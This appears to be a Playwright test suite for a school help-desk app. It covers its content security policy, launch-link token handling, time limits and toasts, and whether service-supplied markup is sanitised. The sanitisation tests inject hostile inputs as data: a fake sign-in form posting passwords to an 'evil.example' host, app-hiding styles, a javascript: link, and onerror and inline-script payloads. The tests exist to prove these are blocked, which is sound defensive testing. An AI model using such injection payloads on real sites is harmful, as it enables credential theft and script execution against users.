import assert from 'node:assert/strict';
import type { Page } from 'playwright-core';
import { continueWithDistrict, exceptionReports, LoginPage, openDistrictStep, RequestTimeLimitMs, signedInAs, signInOnShownPage, test, VisiblePage } from './harness';
import { ticketId, ticketScreen, ticketTab } from './ticket-screen';

/** Collects every content-security-policy violation the page reports, from its first script on. */
async function watchPolicy(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.violatedDirective} ${e.blockedURI}`));
    // Whether the policy stood in the head when the app's first element was defined.
    const define = customElements.define.bind(customElements);
    customElements.define = (...args: Parameters<CustomElementRegistry['define']>) => {
      const w = window as unknown as { __policyAtFirstElement?: boolean };
      w.__policyAtFirstElement ??= document.head.querySelector('meta[http-equiv="Content-Security-Policy"]') !== null;
      define(...args);
    };
  });
  return () => page.evaluate(() => (window as unknown as { __violations?: string[] }).__violations ?? []);
}

test('the app signs in and runs the user\'s own pages under its content security policy with no violation', async (ctx) => {
  const { page, consoleErrors } = ctx;
  const violations = await watchPolicy(page);
  await openDistrictStep(ctx.page, ctx.baseUrl);
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  assert.match(policy ?? '', /default-src 'self'/);
  assert.match(policy ?? '', /object-src 'none'/);
  // The start bundle put the policy in place before anything of the app ran.
  assert.equal(await page.evaluate(() => (window as unknown as { __policyAtFirstElement?: boolean }).__policyAtFirstElement), true);
  assert.equal(await page.locator('meta[name="referrer"]').getAttribute('content'), 'no-referrer');
  await signInOnShownPage(page);
  // The user's own pages, each started afresh under the policy.
  for (const [hash, text] of [
    ['#/profile', /Alex Rivera/],
    ['#/settings', /Ticket assigned to me|Notifications are currently not enabled/],
    ['#/about', /About cvN Mobile/],
  ] as const) {
    await page.goto(`${ctx.baseUrl}${hash}`);
    await page.reload();
    await page.locator(VisiblePage, { hasText: text }).waitFor();
  }
  // A plug-in widget compiles its markup at run time, which the policy allows. The compile runs
  // from a timer: code evaluated by the test driver itself is exempt from the policy's eval rule.
  await page.evaluate(() => {
    const app = (window as unknown as { TesselApp: { $PluginService: { CompileAndAddWidget(c: object, e: HTMLElement, m: string): void } } }).TesselApp;
    const host = document.createElement('div');
    host.id = 'plugin-host';
    document.body.appendChild(host);
    setTimeout(() => app.$PluginService.CompileAndAddWidget({ Who: 'the plug-in' }, host, '<p class="plugin-line">Hello from {{ Who }}</p>'));
  });
  await page.locator('#plugin-host .plugin-line', { hasText: 'Hello from the plug-in' }).waitFor();
  assert.deepEqual(await violations(), []);
  assert.deepEqual(consoleErrors.filter((text) => /Content Security Policy|Refused to/i.test(text)), []);
  // And it holds: an inline script added to the page is refused.
  const inline = await page.evaluate(async () => {
    const refused = new Promise<string>((resolve) => document.addEventListener('securitypolicyviolation', (e) => resolve(e.violatedDirective), { once: true }));
    const script = document.createElement('script');
    script.textContent = 'window.__inlineRan = true';
    document.body.append(script);
    return { directive: await refused, ran: (window as unknown as { __inlineRan?: boolean }).__inlineRan === true };
  });
  assert.deepEqual(inline, { directive: 'script-src-elem', ran: false });
});

test('a launch link with another user\'s token while signed in asks first; No keeps the session and cleans the address', async (ctx) => {
  const { page, baseUrl, service } = ctx;
  await signedInAs(ctx, 'agent');
  await page.goto(`${baseUrl}#/agent/dashboard`);
  await page.locator('.root-nav-bar ion-title', { hasText: 'Dashboard' }).waitFor();

  const { issueToken } = await import('../demo-service/data');
  const requestor = service.district.users.find((u) => u.Username === 'requestor')!;
  const token = issueToken(service.district, requestor);
  const referrers: string[] = [];
  page.on('request', (request) => {
    const referer = request.headers()['referer'];
    if (referer) referrers.push(referer);
  });
  await page.goto(`${new URL(baseUrl).origin}/?SiteId=${service.district.site.SiteId}&UserToken=${token}`);
  const question = page.locator('ion-modal .tessel-dialog-confirm');
  await question.waitFor();
  assert.equal(await question.locator('.tessel-dialog-title').innerText(), 'Sign in as Jordan Lee at Demo Unified School District?');
  assert.ok(!page.url().includes(token), 'the address no longer carries the token');
  await question.locator('.tessel-dialog-no').click();
  await page.waitForURL(/#\/agent\/dashboard$/);
  await page.waitForTimeout(1000);
  assert.match(page.url(), /#\/agent\/dashboard$/);
  assert.ok(!page.url().includes('UserToken'));
  const record = await page.evaluate(() => JSON.parse(localStorage.getItem('SessionCache') ?? 'null'));
  assert.equal(record?.User?.Username, 'agent');
  assert.notEqual(record?.UserToken, token);
  assert.deepEqual(referrers.filter((r) => r.includes(token)), [], 'no request passed the token on in its Referer');
});

test('a launch link with another user\'s token while signed in: Yes signs that user in', async (ctx) => {
  const { page, baseUrl, service } = ctx;
  await signedInAs(ctx, 'agent');
  await page.goto(`${baseUrl}#/agent/dashboard`);
  await page.locator('.root-nav-bar ion-title', { hasText: 'Dashboard' }).waitFor();
  const { issueToken } = await import('../demo-service/data');
  const token = issueToken(service.district, service.district.users.find((u) => u.Username === 'requestor')!);
  await page.goto(`${new URL(baseUrl).origin}/?SiteId=${service.district.site.SiteId}&UserToken=${token}`);
  const question = page.locator('ion-modal .tessel-dialog-confirm');
  await question.waitFor();
  await question.locator('.tessel-dialog-yes').click();
  await page.waitForURL(/#\/requestor\/dashboard$/);
  // The session record is written shortly after the page changes; wait for it rather than race it.
  const stored = await page.waitForFunction(() => JSON.parse(localStorage.getItem('SessionCache') ?? 'null')?.User?.Username === 'requestor', undefined, { timeout: 5000 }).then(() => true, () => false);
  const record = await page.evaluate(() => JSON.parse(localStorage.getItem('SessionCache') ?? 'null'));
  assert.ok(stored, 'the session record names the new user');
  assert.equal(record?.User?.Username, 'requestor');
});

test('a site look-up that gets no answer ends with "The service did not answer." after the time limit', async (ctx) => {
  const { page } = ctx;
  await page.route('**/api/v1.0/sites/**', () => undefined); // never answered
  await openDistrictStep(ctx.page, ctx.baseUrl);
  const started = Date.now();
  await continueWithDistrict(page, 'demo');
  const alert = page.locator(`${LoginPage} .login-alert`, { hasText: 'The service did not answer.' });
  await alert.waitFor({ timeout: RequestTimeLimitMs + 5000 });
  assert.ok(Date.now() - started >= RequestTimeLimitMs - 500, 'not before the limit');
  await page.locator(`${LoginPage} .login-district-input`).waitFor();
  assert.equal(await page.locator('ion-loading').count(), 0, 'the busy overlay has gone');
});

test('Cancel in the sign-in\'s busy state goes back to the district step at once', async (ctx) => {
  const { page } = ctx;
  await page.route('**/api/v1.0/sites/**', () => undefined); // never answered
  await openDistrictStep(ctx.page, ctx.baseUrl);
  await continueWithDistrict(page, 'demo');
  const cancel = page.locator('.loading-cancel-login');
  await cancel.waitFor();
  await cancel.click();
  await page.locator(LoginPage, { hasText: 'Enter your district address' }).waitFor({ timeout: 2000 });
  await page.waitForFunction(() => document.querySelectorAll('ion-loading, .loading-cancel').length === 0);
  assert.equal(await page.locator(`${LoginPage} .login-alert`).count(), 0);
});

test('a setting description from the service cannot draw a sign-in box or restyle the app', async (ctx) => {
  const { page, baseUrl, context } = ctx;
  await context.grantPermissions(['notifications'], { origin: new URL(baseUrl).origin });
  const payload =
    'Assigned to you <form action="https://evil.example/steal"><input name="password" type="password"><button>Sign in</button></form>' +
    'x<style>ion-app{display:none}</style><span style="position:fixed;inset:0;background:white">cover</span>';
  await page.route('**/api/v1.0/settings/**', async (route) => {
    // The test's own network stack does not resolve *.localhost: the same service by its address.
    const response = await route.fetch({ url: route.request().url().replace('//demo.localhost:', '//127.0.0.1:') });
    const text = await response.text();
    await route.fulfill({ response, body: text.replace('A ticket is assigned to you or your team.', payload.replace(/"/g, '\\"')) });
  });
  await signedInAs(ctx, 'agent');
  await page.goto(`${baseUrl}#/settings`);
  const row = page.locator(`${VisiblePage} .settings-row[data-setting="Notification.Ticket.Assigned"]`);
  await row.locator('.settings-row-description', { hasText: 'Assigned to you' }).waitFor();
  const description = row.locator('.settings-row-description');
  assert.equal(await description.locator('form, input, button, style, [style]').count(), 0, await description.innerHTML());
  assert.notEqual(await page.locator('ion-app').evaluate((app) => getComputedStyle(app).display), 'none');
  assert.equal(await page.locator('style').evaluateAll((styles) => styles.some((s) => s.textContent?.includes('ion-app{display:none}'))), false);
});

test('a launch link of the signed-in user naming an unknown site ends with a message, and the session goes on', async (ctx) => {
  const { page, baseUrl } = ctx;
  await signedInAs(ctx, 'agent');
  await page.goto(`${baseUrl}#/agent/dashboard`);
  await page.locator('.root-nav-bar ion-title', { hasText: 'Dashboard' }).waitFor();
  const before = await page.evaluate(() => JSON.parse(localStorage.getItem('SessionCache') ?? 'null'));
  const unknown = '5e7d1c2a-3b4f-4a6e-9c8d-0d15c0de0999';
  const started = Date.now();
  await page.goto(`${new URL(baseUrl).origin}/?SiteId=${unknown}&UserToken=${before.UserToken}`);
  await page.locator('ion-toast', { hasText: `No district is known by the name ${unknown}.` }).waitFor();
  await page.waitForURL(/#\/agent\/dashboard$/, { timeout: RequestTimeLimitMs });
  await page.locator('.root-nav-bar ion-title', { hasText: 'Dashboard' }).waitFor();
  assert.ok(Date.now() - started < RequestTimeLimitMs, 'no wait for a time limit');
  assert.equal(await page.locator(`${VisiblePage}`, { hasText: 'Loading...' }).count(), 0);
  await page.waitForFunction(() => document.querySelectorAll('ion-loading').length === 0, undefined, { timeout: 2000 });
  const after = await page.evaluate(() => ({ session: JSON.parse(localStorage.getItem('SessionCache') ?? 'null'), cache: JSON.parse(localStorage.getItem('Cache') ?? 'null') }));
  assert.equal(after.session?.UserToken, before.UserToken);
  assert.equal(after.session?.User?.Username, 'agent');
  assert.notEqual(after.cache?.SiteId, unknown);
});

/** Answers the GETs of `pattern` with the demo's own answer, changed by `change`. */
async function changedAnswers(page: Page, pattern: RegExp, change: (body: Record<string, any>) => unknown): Promise<void> {
  await page.route(pattern, async (route) => {
    if (route.request().method() !== 'GET' && !/\/list|\/search|\/users$|\/notifications$/.test(route.request().url())) return route.fallback();
    // The test's own network stack does not resolve *.localhost: the same service by its address.
    const response = await route.fetch({ url: route.request().url().replace('//demo.localhost:', '//127.0.0.1:') });
    const body = await response.json();
    await route.fulfill({ response, body: JSON.stringify(change(body) ?? body) });
  });
}

test('a ticket answer that is not a ticket ends its spinner with a message and a working Back; null entries are skipped', async (ctx) => {
  const { page, baseUrl, service, consoleErrors } = ctx;
  await signedInAs(ctx, 'agent');
  await page.goto(`${baseUrl}#/agent/dashboard`);
  await page.locator('.root-nav-bar ion-title', { hasText: 'Dashboard' }).waitFor();
  const mark = service.requests.length;
  const message = page.locator(`${VisiblePage} .ticket-load-failed`, { hasText: 'The ticket could not be loaded. Go back, or pull to refresh to try again.' });
  const noOverlay = () => page.waitForFunction(() => document.querySelectorAll('ion-loading').length === 0, undefined, { timeout: 3000 });

  for (const item of ['oops', 42]) {
    const ticket = ticketId(item === 'oops' ? 1 : 2);
    const answer = new RegExp(`/api/v1\\.0/tickets/${ticket}$`);
    await page.route(answer, (route) => route.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify({ Item: item }) }));
    const started = Date.now();
    await page.goto(`${baseUrl}#/agent/tickets/${ticket}`);
    await message.waitFor({ timeout: RequestTimeLimitMs });
    await noOverlay();
    await page.locator('.root-nav-bar .root-back-button').click();
    await page.locator('.root-nav-bar ion-title', { hasText: 'Dashboard' }).waitFor();
    assert.ok(Date.now() - started < RequestTimeLimitMs, 'within the time limit');
    await page.unroute(answer);
  }

  // Custom fields, assets and timeline entries that are null: the ticket shows with the rest.
  await changedAnswers(page, new RegExp(`/api/v1\\.0/tickets/${ticketId(1)}(/timeline)?$`), (body) => {
    if (body.Item) Object.assign(body.Item, { CustomFieldValues: [null, ...(body.Item.CustomFieldValues ?? [])], Assets: [null, ...(body.Item.Assets ?? [])] });
    if (Array.isArray(body.Items)) body.Items = [null, ...body.Items, 7];
  });
  await page.goto(`${baseUrl}#/agent/tickets/${ticketId(1)}`);
  const screen = ticketScreen(ticketId(1));
  await page.locator(`${screen} .tessel-item-details-row-panel`, { hasText: 'Room phone' }).waitFor();
  await ticketTab(page, screen, 'Timeline').click();
  await page.locator(`${screen} .ticket-timeline .tessel-activity-item`, { hasText: 'Replaced the lamp' }).waitFor();
  await noOverlay();

  // A list answer with null entries lists the rest.
  await changedAnswers(page, /\/api\/v1\.0\/users$/, (body) => (Array.isArray(body.Items) ? { ...body, Items: [null, 'x', ...body.Items, null] } : body));
  await page.goto(`${baseUrl}#/agent/users/all`);
  await page.locator(`${VisiblePage} .tessel-grid-row`).first().waitFor();

  assert.deepEqual(exceptionReports(service, mark), []);
  assert.deepEqual(consoleErrors.filter((text) => /TypeError|Cannot read|weak map/i.test(text)), []);
});

/** The boxes of the toasts on screen and of the buttons of `within` that any of them covers. */
async function coveredButtons(page: Page, within: string): Promise<string[]> {
  return page.evaluate((scope) => {
    const toasts = Array.from(document.querySelectorAll('ion-toast'))
      .map((t) => t.shadowRoot?.querySelector('.toast-wrapper')?.getBoundingClientRect())
      .filter((box): box is DOMRect => !!box && box.height > 0);
    const buttons = Array.from(document.querySelectorAll(scope)).flatMap((root) => Array.from(root.querySelectorAll('ion-button, button, ion-back-button, ion-menu-toggle')));
    return buttons
      .filter((b) => {
        const r = b.getBoundingClientRect();
        return r.height > 0 && toasts.some((t) => t.bottom > r.top && t.top < r.bottom && t.right > r.left && t.left < r.right);
      })
      .map((b) => b.className || b.tagName);
  }, within);
}

test('while the service hangs the ticket screen keeps Back and the menu; one failure shows one toast, below the navigation bar', async (ctx) => {
  const { page, baseUrl } = ctx;
  await signedInAs(ctx, 'agent');
  await page.goto(`${baseUrl}#/agent/dashboard`);
  await page.locator('.root-nav-bar ion-title', { hasText: 'Dashboard' }).waitFor();
  await page.route(/\/api\/v1\.0\/tickets\/[0-9a-f-]{36}(\/|$)/, () => undefined); // never answered

  // Back while it loads: the screen goes, and no busy overlay is left over the dashboard.
  await page.goto(`${baseUrl}#/agent/tickets/${ticketId(3)}`);
  await page.locator('ion-loading').first().waitFor();
  await page.locator('.root-nav-bar .root-back-button').click({ timeout: 2000 });
  await page.locator('.root-nav-bar ion-title', { hasText: 'Dashboard' }).waitFor();
  await page.waitForFunction(() => document.querySelectorAll('ion-loading').length === 0, undefined, { timeout: 2000 });

  // Left to its time limit: the screen says so, Back still works, and the calls that failed together show one toast.
  await page.goto(`${baseUrl}#/agent/tickets/${ticketId(4)}`);
  await page.locator('ion-loading').first().waitFor();
  await page.locator(`${VisiblePage} .ticket-load-failed`).waitFor({ timeout: RequestTimeLimitMs + 3000 });
  await page.locator('ion-toast', { hasText: 'The service did not answer.' }).first().waitFor();
  await page.waitForTimeout(500);
  assert.equal(await page.locator('ion-toast').count(), 1);
  assert.deepEqual(await coveredButtons(page, '.root-nav-bar'), []);
  await page.locator('.root-nav-bar .root-back-button').click({ timeout: 2000 });
  await page.locator('.root-nav-bar ion-title', { hasText: 'Dashboard' }).waitFor();

  // The menu opened while a list loads stands above it.
  await page.route(/\/api\/v1\.0\/tickets\/(list|search)/, () => undefined);
  await page.goto(`${baseUrl}#/agent/tickets/open`);
  await page.locator('.root-nav-bar .root-menu-button').click({ timeout: 2000 });
  await page.locator('ion-menu.side-menu').waitFor();
  await page.waitForFunction(() => document.querySelectorAll('ion-loading').length === 0, undefined, { timeout: 2000 });
});

test('a comment answered by a captive portal\'s page stays in the popover with its text, and the toast covers none of its buttons', async (ctx) => {
  const { page, baseUrl } = ctx;
  await signedInAs(ctx, 'agent');
  await page.goto(`${baseUrl}#/agent/tickets/${ticketId(6)}`);
  const screen = ticketScreen(ticketId(6));
  await page.locator('.root-nav-bar ion-title', { hasText: 'Ticket #2006' }).waitFor();
  await ticketTab(page, screen, 'Progress').click();
  await page.locator(`${screen} .ticket-work-bar .work-comment`).click();
  const popover = page.locator('ion-modal.tessel-show-comment-modal');
  await popover.locator('ion-title', { hasText: 'Add Comment' }).waitFor();
  await page.route(/\/activities\/new$/, (route) =>
    route.fulfill({ status: 200, contentType: 'text/html', body: '<html><body><h1>Welcome to the school network</h1><form action="/accept"><button>Accept</button></form></body></html>' }),
  );
  await popover.locator('.show-comment-text textarea').fill('The pen was replaced; please try the board');
  await popover.locator('.show-comment-save').click();
  await page.locator('ion-toast', { hasText: 'The answer did not come from the service. Check the network connection and try again.' }).waitFor();
  await page.waitForTimeout(600); // the toast's entrance
  assert.equal(await popover.count(), 1);
  assert.equal(await popover.locator('.show-comment-text textarea').inputValue(), 'The pen was replaced; please try the board');
  assert.deepEqual(await coveredButtons(page, 'ion-modal.tessel-show-comment-modal'), []);
  await page.unroute(/\/activities\/new$/);
  // The service's own refusal: its toast covers neither Cancel nor Save.
  await popover.locator('.show-comment-text textarea').fill('This will fail: pen replaced');
  await page.waitForFunction(() => !document.querySelector('.show-comment-save')?.hasAttribute('disabled'));
  await popover.locator('.show-comment-save').click();
  await page.locator('ion-toast', { hasText: 'The comment could not be saved.' }).waitFor();
  await page.waitForTimeout(600);
  assert.deepEqual(await coveredButtons(page, 'ion-modal.tessel-show-comment-modal'), []);
  await popover.locator('.show-comment-cancel').click();
  await popover.waitFor({ state: 'detached' });
});

test('addresses from the service become links only by the address rule, and service markup lays no class of the app', async (ctx) => {
  const { page, baseUrl } = ctx;
  await signedInAs(ctx, 'agent');
  const hostile = 'javascript:window.__hit=1';
  await changedAnswers(page, new RegExp(`/api/v1\\.0/tickets/${ticketId(1)}/timeline$`), (body) =>
    JSON.parse(JSON.stringify(body).replace('/api/v1.0/files/5e7d1c2a-3b4f-4a6e-9c8d-0d15c0d1c001', hostile).replace('Checked the cable; <b>not</b> the cause.', "See ftp://files.example/x and https://kb.example/a <b>now</b><img src=x onerror='window.__hit=2'><script>window.__hit=3</script>")),
  );
  await page.goto(`${baseUrl}#/agent/tickets/${ticketId(1)}`);
  const screen = ticketScreen(ticketId(1));
  await ticketTab(page, screen, 'Timeline').click();
  const files = page.locator(`${screen} .activity-files a`, { hasText: 'label.jpg' });
  await files.waitFor();
  assert.equal(await files.getAttribute('href'), null);
  await files.click();
  const comment = page.locator(`${screen} .activity-comment`, { hasText: 'See ftp://files.example/x' });
  await comment.waitFor();
  assert.deepEqual(await comment.locator('a').evaluateAll((links) => links.map((a) => a.getAttribute('href'))), ['https://kb.example/a']);
  // The service's markup keeps its formatting; nothing in it runs.
  assert.equal(await comment.locator('b').innerText(), 'now');
  assert.equal(await comment.locator('script, img[onerror]').count(), 0);
  assert.equal(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit), undefined);

  // A notification's action line cannot dress itself in the app's own classes.
  await page.route(/\/api\/v1\.0\/notifications(\?|$)/, async (route) => {
    const response = await route.fetch({ url: route.request().url().replace('//demo.localhost:', '//127.0.0.1:') });
    const body = await response.json();
    for (const item of body.Items ?? []) {
      const details = JSON.parse(item.Details ?? '[]');
      for (const action of details) action.Subject = `${action.Subject} <span class="ion-page tessel-grid-row hijack">over the list</span>`;
      item.Details = JSON.stringify(details);
    }
    await route.fulfill({ response, body: JSON.stringify(body) });
  });
  await page.goto(`${baseUrl}#/notifications`);
  const action = page.locator(`${VisiblePage} .tessel-notification-action-text`, { hasText: 'over the list' }).first();
  await action.waitFor();
  assert.deepEqual(await action.locator('span').evaluateAll((spans) => spans.map((s) => s.getAttribute('class'))), [null]);
  assert.equal(await page.locator(`${VisiblePage} .hijack`).count(), 0);
});
